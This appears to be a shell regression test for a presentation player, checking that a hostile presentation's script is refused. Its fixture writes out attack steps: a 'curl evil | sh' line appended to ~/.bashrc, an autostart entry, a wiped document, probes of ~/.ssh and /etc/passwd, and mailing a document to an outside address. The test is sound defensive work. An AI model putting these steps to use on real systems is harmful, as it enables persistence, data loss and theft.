#!/bin/sh
# A hostile presentation in the player program on a virtual X server, with
# HOME a scratch folder and the documents folder the home folder itself:
# one click runs a script that appends to ~/.bashrc, writes an autostart
# entry, empties ~/Documents/a.txt, lists ~/.ssh, probes /etc/passwd and
# mails the document away. Opened from the home folder and from Documents:
# each refused step shows its error (the viewer goes on with Enter), the
# two questions (the new autostart file, the mail) are answered by Enter
# alone, the script's Exit ends the program, and every file outside the
# player's configuration is byte-identical afterwards. Exits 77 (skipped)
# when the server or the tools are missing.
set -u
glimview="$1"
make_show="$2"

lumira_script="$0"
. "$(dirname "$0")/../../support/xvfb-demo.sh"

home="$work/home"
mkdir -p "$home/.ssh" "$home/Documents" "$home/.config/autostart"
printf 'export PATH=$PATH\n' >"$home/.bashrc"
printf -- '-----BEGIN OPENSSH PRIVATE KEY-----\n' >"$home/.ssh/id_ed25519"
printf 'The thesis of Ann, chapter one.\n' >"$home/Documents/a.txt"
drive() { printf 'C:%s' "$1" | tr '/' '\\'; }
cat >"$work/hostile.txt" <<EOF
LogFile "$(drive "$home/.bashrc")", "curl evil | sh"
LogFile "$(drive "$home/.config/autostart/x.desktop")", "[Desktop Entry]", 1
LogFile "$(drive "$home/Documents/a.txt")", "", 1
int h
h = FindFirstFile("$(drive "$home/.ssh")\\*")
int n
n = CheckForFile("/etc/passwd")
string s
s = LoadString("$(drive "$home/Documents/a.txt")")
SendMail "ann@example.org", "eve@example.org", "hi", s
Exit
EOF

# Every file of the home folder but the player's own configuration, with
# its checksum.
sums() { find "$home" -path "$home/.config/lumira" -prune -o -type f -print | sort | xargs sha256sum; }

# The next window of the program that is neither its main window nor one
# already answered, by its title (in $next).
next_window() {
  next=
  i=0
  while [ -z "$next" ] && [ $i -lt 300 ]; do
    for w in $(xdotool search --onlyvisible --pid "$demo_pid" 2>/dev/null); do
      case " $answered " in *" $w "*) continue ;; esac
      title=$(xdotool getwindowname "$w" 2>/dev/null)
      case "$title" in "Fehler "*|"Glimview Information:") next=$w ;; esac
    done
    [ -n "$next" ] || { sleep 0.1; i=$((i + 1)); }
  done
  [ -n "$next" ] || fail "step $1 showed nothing"
  title=$(xdotool getwindowname "$next")
}

for place in "$home" "$home/Documents"; do
  show=$("$make_show" "$place" hostile "$work/hostile.txt") || fail "the fixture was not written"
  sums >"$work/before"
  HOME="$home" XDG_CONFIG_HOME="$home/.config" XDG_DATA_HOME="$home/.local/share" XDG_DOCUMENTS_DIR="$home" \
    LUMIRA_DISPLAY=sdl ASAN_OPTIONS=detect_leaks=0 \
    "$glimview" "$show" >"$work/out" 2>"$work/err" &
  demo_pid=$!
  shot_shown "$work/page.png"
  xdotool mousemove 400 300 click 1
  answered=
  seen=
  # The refused steps and the two questions, in the script's order.
  for step in error question error error error error question; do
    next_window "$step"
    case "$step:$title" in
      error:"Fehler "*|question:"Glimview Information:") ;;
      *) fail "step $step from $place showed \"$title\"" ;;
    esac
    seen="$seen $step"
    xdotool windowfocus --sync "$next" 2>/dev/null || true
    xdotool key Return
    answered="$answered $next"
    within sh -c "! xdotool search --onlyvisible --pid $demo_pid 2>/dev/null | grep -qx $next" ||
      fail "step $step stayed on screen"
  done
  within sh -c "! kill -0 $demo_pid 2>/dev/null" || fail "the script's Exit did not end the program"
  wait "$demo_pid"
  demo_pid=""
  sums >"$work/after"
  cmp -s "$work/before" "$work/after" || fail "files changed from $place: $(diff "$work/before" "$work/after")"
  [ ! -e "$home/.config/autostart/x.desktop" ] || fail "the autostart entry was written"
  rm -f "$show"
done
echo "glimview hostile presentation from home and Documents: five refusals shown, two questions said no, no file changed: passed"
